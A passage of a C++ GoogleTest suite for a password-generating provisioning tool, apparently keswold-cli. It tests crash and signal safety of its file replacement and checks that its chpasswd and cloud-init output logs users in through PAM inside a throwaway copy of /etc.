        bool signal = false; // SIGTERM while hashing
        int status = 1;      // when no signal stops it
    };
    SmallDisk small(path("small"));
    const std::string smallPeople = path("small") + "/people.csv";
    const Fault faults[] = {
        {.what = "the people's folder is missing",
         .output = path("out"),
         .people = path("gone/people.csv")},
        {.what = "the people's file is a folder",
         .output = path("out"),
         .people = path("small") + "/"},
        {.what = "the output's folder is missing",
         .output = path("gone/out"),
         .people = path("people.csv")},
        {.what = "the people's disk is full",
         .output = path("out"),
         .people = smallPeople,
         .full = true},
        {.what = "SIGTERM while hashing",
         .output = path("out"),
         .people = path("people.csv"),
         .signal = true},
    };
    for (const Fault& f : faults) {
        SCOPED_TRACE(f.what);
        if (f.full && !small.mounted()) {
            std::fprintf(stderr, "skipped '%s': mounting a tmpfs needs root\n", f.what);
            continue;
        }
        const std::map<std::string, std::string> old = {{path("out"), "old hashes\n"},
                                                        {path("people.csv"), "old people\n"},
                                                        {smallPeople, "old people, small\n"}};
        // The files on the small disk only where it is mounted.
        const auto here = [&](const std::string& file) {
            return !file.starts_with(path("small")) || small.mounted();
        };
        for (const auto& [file, content] : old)
            ASSERT_TRUE(!here(file) || writeWholeFile(file, content)) << file;
        // Enough passwords of 99 characters to fill the small disk, or to
        // keep yescrypt busy far longer than the signal waits.
        Args args{"--hash",   f.signal ? "yescrypt" : "sha256crypt",
                  "-n",       f.full ? "1000" : f.signal ? "2000" : "3",
                  "-l",       "99",
                  "-o",       f.output,
                  "--people", f.people};
        if (f.signal) {
            EXPECT_TRUE(stoppedBySignal(args, std::chrono::milliseconds(500)));
        } else {
            args.insert(args.end(), {"--hash-cost", "1000"});
            const ProgramRun run = runCli(args);
            EXPECT_EQ(run.status, f.status) << run.err;
            EXPECT_EQ(run.out, "");
        }
        for (const auto& [file, content] : old)
            EXPECT_EQ(here(file) ? readWholeFile(file) : content, content) << file;
        EXPECT_EQ(leftOver(), (std::vector<std::string>{"out", "people.csv", "small"}));
        if (small.mounted()) {
            std::vector<std::string> onSmall;
            for (const auto& entry : fs::directory_iterator(path("small")))
                onSmall.push_back(entry.path().filename().string());
            EXPECT_EQ(onSmall, std::vector<std::string>{"people.csv"});
        }
    }
}

// The hashes and the people's file are put in place by trading names with the
// old ones, the people's first. strace makes a step fail, or kills the
// program there (SIGKILL, which nothing can catch): a failure puts every old
// file back and leaves nothing, and after a kill the next run in the folder
// tells what each part-file and each target holds, which is what they hold.
TEST_F(Provisioning, AKillBetweenTheExchangesIsToldByTheNextRun) {
#if defined(KESWOLD_TEST_EMULATED)
    GTEST_SKIP() << "strace would trace the emulator";
#endif
    if (!fs::exists("/usr/bin/strace"))
        GTEST_SKIP() << "strace is missing (install strace)";
    struct Case {
        const char* inject; // strace's -e inject=
        bool killed;
        bool peopleNew; // after the kill: the target holds the new file
        bool outNew;
    };
    const Case cases[] = {
        {.inject = "renameat2:error=EIO:when=1",
         .killed = false,
         .peopleNew = false,
         .outNew = false},
        {.inject = "renameat2:error=EIO:when=2",
         .killed = false,
         .peopleNew = false,
         .outNew = false},
        {.inject = "renameat2:signal=SIGKILL:when=1",
         .killed = true,
         .peopleNew = false,
         .outNew = false},
        {.inject = "renameat2:signal=SIGKILL:when=2",
         .killed = true,
         .peopleNew = true,
         .outNew = false},
        {.inject = "unlinkat:signal=SIGKILL:when=1",
         .killed = true,
         .peopleNew = true,
         .outNew = true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.inject);
        for (const std::string& name : leftOver())
            fs::remove(path(name));
        ASSERT_TRUE(writeWholeFile(path("out"), "old hashes\n"));
        ASSERT_TRUE(writeWholeFile(path("people"), "old people\n"));
        const ProgramRun run = runProgram(
            "/usr/bin/strace",
            {"-o", "/dev/null", "-e", "trace=renameat2,unlinkat", "-e",
             std::string("inject=") + c.inject, KESWOLD_CLI, "--hash", "sha256crypt", "--hash-cost",
             "1000", "-n", "3", "--format", "csv", "-o", path("out"), "--people", path("people")});
        if (!c.killed) {
            EXPECT_EQ(run.status, 1) << run.err;
            EXPECT_EQ(readWholeFile(path("out")), "old hashes\n");
            EXPECT_EQ(readWholeFile(path("people")), "old people\n");
            EXPECT_EQ(leftOver(), (std::vector<std::string>{"out", "people"}));
            continue;
        }
        EXPECT_NE(run.status, 0);
        const std::vector<std::string> found = leftOver();
        ASSERT_EQ(found.size(), 4u) << run.err;
        const ProgramRun next = runCli({"-n", "1", "-o", path("other")});
        EXPECT_EQ(next.status, 0) << next.err;
        for (const auto& [target, isNew, old] :
             {std::tuple{"out", c.outNew, "old hashes\n"},
              std::tuple{"people", c.peopleNew, "old people\n"}}) {
            SCOPED_TRACE(target);
            const auto part = std::find_if(found.begin(), found.end(), [&](const std::string& n) {
                return n.starts_with(".keswold-") && n.ends_with(std::string("-") + target);
            });
            ASSERT_NE(part, found.end());
            // The target and its part-file: one old, the other new, as told.
            EXPECT_EQ(readWholeFile(path(target)) == old, !isNew);
            EXPECT_EQ(readWholeFile(path(*part)) == old, isNew);
            const std::string told =
                isNew ? ": the old " + path(target) + ", which the interrupted run"
                      : ": the new " + path(target) + " of the interrupted run";
            EXPECT_NE(next.err.find(path(*part) + told), std::string::npos) << next.err;
        }
        EXPECT_NE(next.err.find("see RECOVERY in keswold-cli(1)"), std::string::npos);
    }
}

// The people's passwords to a pipe whose reader never reads: once the pipe is
// full, Ctrl+C, SIGTERM or SIGHUP still end the program as it says, and the
// hashes are left as they were with nothing of the new ones beside them; also
// where the new hashes have a name while they wait (no O_TMPFILE, as on NFS).
TEST_F(Provisioning, AStalledPipeCanBeInterruptedAndLeavesNoPartFile) {
    const std::string fifo = path("fifo");
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    const struct {
        int signal;
        bool withoutTmpfile;
    } cases[] = {{SIGINT, false}, {SIGTERM, false}, {SIGHUP, false}, {SIGINT, true}};
    for (const auto& [signal, withoutTmpfile] : cases) {
        SCOPED_TRACE(std::string(sigabbrev_np(signal)) +
                     (withoutTmpfile ? " without O_TMPFILE" : ""));
        ASSERT_TRUE(writeWholeFile(path("out"), "old hashes\n"));
        const int reader = open(fifo.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
        const int writer = open(fifo.c_str(), O_WRONLY | O_CLOEXEC);
        ASSERT_GE(reader, 0);
        ASSERT_GE(writer, 0);
        const pid_t pid = fork();
        if (pid == 0) {
            dup2(writer, STDOUT_FILENO);
            const int null = open("/dev/null", O_RDWR);
            dup2(null, STDIN_FILENO);
            dup2(null, STDERR_FILENO);
            sigset_t none;
            sigemptyset(&none);
            sigprocmask(SIG_SETMASK, &none, nullptr);
            for (const int s : {SIGINT, SIGTERM, SIGHUP})
                std::signal(s, SIG_DFL);
            if (withoutTmpfile) {
                setenv("LD_PRELOAD", KESWOLD_NO_TMPFILE_SHIM, 1);
                // A sanitized build wants its runtime loaded first; the shim is harmless.
                const char* asan = getenv("ASAN_OPTIONS");
                setenv(
                    "ASAN_OPTIONS",
                    ((asan ? std::string(asan) + ":" : std::string()) + "verify_asan_link_order=0")
                        .c_str(),
                    1);
            }
            execProgram(KESWOLD_CLI,
                        {"--hash", "bcrypt", "--hash-cost", "4", "-n", "3000", "-l", "60",
                         "--format", "csv", "-o", path("out"), "--people", "/dev/stdout"});
        }
        close(writer);
        // Full: the program waits in a write that nobody will take.
        int queued = 0;
        for (int i = 0; i < 6000 && queued < 65536; ++i) {
            std::this_thread::sleep_for(std::chrono::milliseconds(10));
            ioctl(reader, FIONREAD, &queued);
        }
        EXPECT_GE(queued, 65536) << "the pipe never filled";
        kill(pid, signal);
        int status = 0;
        bool ended = false;
        for (int i = 0; i < 500 && !ended; ++i) {
            ended = waitpid(pid, &status, WNOHANG) == pid;
            if (!ended)
                std::this_thread::sleep_for(std::chrono::milliseconds(10));
        }
        if (!ended) {
            kill(pid, SIGKILL);
            waitpid(pid, &status, 0);
        }
        close(reader);
        EXPECT_TRUE(ended) << "the signal was held while the pipe stalled";
        EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == signal) << status;
        EXPECT_EQ(leftOver(), (std::vector<std::string>{"fifo", "out"}));
        EXPECT_EQ(readWholeFile(path("out")), "old hashes\n");
    }
}

TEST_F(Provisioning, ChpasswdTakesTheLinesAndPamTheirPasswords) {
    for (const char* tool : {"/usr/sbin/useradd", "/usr/sbin/chpasswd", "/usr/bin/pamtester"})
        if (!fs::exists(tool))
            GTEST_SKIP() << tool << " is missing (install passwd and pamtester)";
    const std::string machinePasswd = readWholeFile("/etc/passwd");
    {
        ThrowawaySystem system;
        if (!system.unavailable().empty())
            GTEST_SKIP() << "makes a user of its own: " << system.unavailable();
        setPasswordAndLogIn();
    }
    // The account was made in the copy only.
    EXPECT_EQ(readWholeFile("/etc/passwd"), machinePasswd);
}

void Provisioning::setPasswordAndLogIn() {
    const std::string user = "kswhash";
    ASSERT_EQ(runProgram("/usr/sbin/useradd", {"-M", "-s", "/bin/false", user}).status, 0);

    writeWholeFile(path("user.txt"), user + "\n");
    const ProgramRun run =
        runCli({"--names", path("user.txt"), "--format", "chpasswd", "--hash", "default", "-o",
                path("hashes.txt"), "--people", path("people.csv")});
    ASSERT_EQ(run.status, 0) << run.err;
    const std::string line = readWholeFile(path("hashes.txt"));
    ASSERT_TRUE(line.starts_with(user + ":$")) << line;
    const std::string hash = line.substr(user.size() + 1, line.size() - user.size() - 2);
    const std::string password = readBack("people", path("people.csv")).at(0).password;

    const ProgramRun set = shell("/usr/sbin/chpasswd -e < '" + path("hashes.txt") + "'");
    ASSERT_EQ(set.status, 0) << set.err;
    EXPECT_NE(readWholeFile("/etc/shadow").find("\n" + user + ":" + hash + ":"), std::string::npos);
    EXPECT_TRUE(authenticates(user, password));
    EXPECT_FALSE(authenticates(user, password + "x"));
    EXPECT_EQ(accountState(user), "");

    // chpasswd lines cannot ask for a new password at first login; the
    // manual's loop (without its sudo) does it after them.
    const ProgramRun expire = shell("while IFS=: read -r name hash; do chage -d 0 \"$name\"; "
                                    "done < '" +
                                    path("hashes.txt") + "'");
    ASSERT_EQ(expire.status, 0) << expire.err;
    EXPECT_TRUE(authenticates(user, password));
    EXPECT_EQ(accountState(user), kNewPasswordRequired);
}

// cloud-init's own modules, users-and-groups and set-passwords, run on the
// user-data as on a Debian image's first boot: the image's default user is
// made beside the named ones, each person logs in with the password of the
// people's file, and with --expire PAM asks each for a new one.
TEST_F(Provisioning, CloudInitMakesTheDefaultUserAndExpiresWhenAsked) {
    if (runProgram(PYTHON_EXECUTABLE, {"-c", "import cloudinit"}).status != 0)
        GTEST_SKIP() << "cloud-init's modules are missing (install cloud-init)";
    for (const bool expire : {false, true}) {
        SCOPED_TRACE(expire ? "--expire" : "no --expire");
        ThrowawaySystem system;
        if (!system.unavailable().empty())
            GTEST_SKIP() << "makes users: " << system.unavailable();
        writeWholeFile(path("users.txt"), "alice\nZo\xC3\xAB\n");
        Args args{"--names", path("users.txt"), "--format",    "cloud-init",
                  "--hash",  "sha512crypt",     "--hash-cost", "1000",
                  "-o",      path("user-data"), "--people",    path("people.csv")};
        if (expire)
            args.push_back("--expire");
        const ProgramRun made = runCli(args);
        ASSERT_EQ(made.status, 0) << made.err;
        fs::create_directory(path("cloud"));
        const ProgramRun boot = runProgram(
            PYTHON_EXECUTABLE, {RUN_CLOUD_INIT_SCRIPT, path("user-data"), path("cloud")});
        ASSERT_EQ(boot.status, 0) << boot.err;
        // The image's default user, named by its cloud.cfg (debian on Debian).
        const std::string defaultUser = boot.out.substr(0, boot.out.find('\n'));
        ASSERT_FALSE(defaultUser.empty());
        EXPECT_NE(readWholeFile("/etc/passwd").find("\n" + defaultUser + ":"), std::string::npos)
            << defaultUser;
        for (const Record& person : readBack("people", path("people.csv"))) {
            SCOPED_TRACE(person.name);
            EXPECT_TRUE(authenticates(person.name, person.password));
            EXPECT_EQ(accountState(person.name), expire ? kNewPasswordRequired : "");
        }
        fs::remove_all(path("cloud"));
    }
}

// Standard error on a pseudo-terminal, as in a terminal window: the progress
// is one line that rewrites itself, and is wiped at the end. The line is drawn
// every quarter of a second, so the cost makes the run last several of them
// on a fast machine too.
TEST_F(Provisioning, ProgressIsOneLineOnATerminalOnly) {
    // Costs that last several of the line's quarter seconds.
    const Args methods[] = {{"--hash", "yescrypt", "--hash-cost", "7"},
                            {"--hash", "argon2id", "--hash-cost", "3", "--hash-memory", "64"}};
    for (const Args& method : methods) {
        SCOPED_TRACE(method[1]);
        Args args{"-n", "12", "-j", "1", "--format", "csv"};
        args.insert(args.end(), method.begin(), method.end());
        const ProgramRun run = runOnTerminal(KESWOLD_CLI, args, STDERR_FILENO);
        EXPECT_EQ(run.status, 0);
        const std::string& seen = run.err;
        EXPECT_TRUE(seen.starts_with("\rkeswold-cli: hashing ")) << seen;
        EXPECT_NE(seen.find(" of 12, "), std::string::npos) << seen;
        EXPECT_NE(seen.find(" s left\033[K"), std::string::npos) << seen;
        EXPECT_EQ(seen.find('\n'), std::string::npos) << seen;
        EXPECT_TRUE(seen.ends_with("\r\033[K")) << seen;
    }
}

// A person types the password of an extended batch at a login, as UTF-8, and
// PAM takes it. The account lives in a copy of /etc that a mount namespace
// of the test's own puts in place of the real one, which is never touched.
TEST_F(Provisioning, AnExtendedPasswordLogsInThroughPamAsItIsHandedOut) {
    for (const char* tool : {"/usr/sbin/useradd", "/usr/sbin/chpasswd", "/usr/bin/pamtester"})
        if (!fs::exists(tool))
            GTEST_SKIP() << tool << " is missing (install passwd and pamtester)";
    const std::string user = "kswutf" + std::to_string(getpid());
    writeWholeFile(path("user.txt"), user + "\n");
    const ProgramRun run = runCli({"--names", path("user.txt"), "--format", "chpasswd", "--hash",
                                   "default", "--extended", "--no-lookalikes", "-l", "16", "-o",
                                   path("hashes.txt"), "--people", path("people.csv")});
    ASSERT_EQ(run.status, 0) << run.err;
    const std::string password = readBack("people", path("people.csv")).at(0).password;
    ASSERT_GT(password.size(), 16u) << "no code of 128 to 254 in " << password;
    writeWholeFile(path("typed"), password + "\n");
    // The single bytes of Windows-1252, which a UTF-8 keyboard never sends.
    ASSERT_EQ(shell("iconv -f UTF-8 -t WINDOWS-1252 < '" + path("typed") + "' > '" +
                    path("single-bytes") + "'")
                  .status,
              0);

    const std::string machinePasswd = readWholeFile("/etc/passwd");
    {
        ThrowawaySystem system;
        if (!system.unavailable().empty())
            GTEST_SKIP() << "makes an account of its own: " << system.unavailable();
        ASSERT_EQ(runProgram("/usr/sbin/useradd", {"-M", "-s", "/bin/false", user}).status, 0);
        ASSERT_EQ(shell("/usr/sbin/chpasswd -e < '" + path("hashes.txt") + "'").status, 0);
        const auto logsIn = [&](const char* typed) {
            return shell("/usr/bin/pamtester login " + user + " authenticate < '" + path(typed) +
                         "' >/dev/null 2>&1")
                       .status == 0;
        };
        EXPECT_TRUE(logsIn("typed"));
        EXPECT_FALSE(logsIn("single-bytes"));
    }
    EXPECT_EQ(readWholeFile("/etc/passwd"), machinePasswd);
}
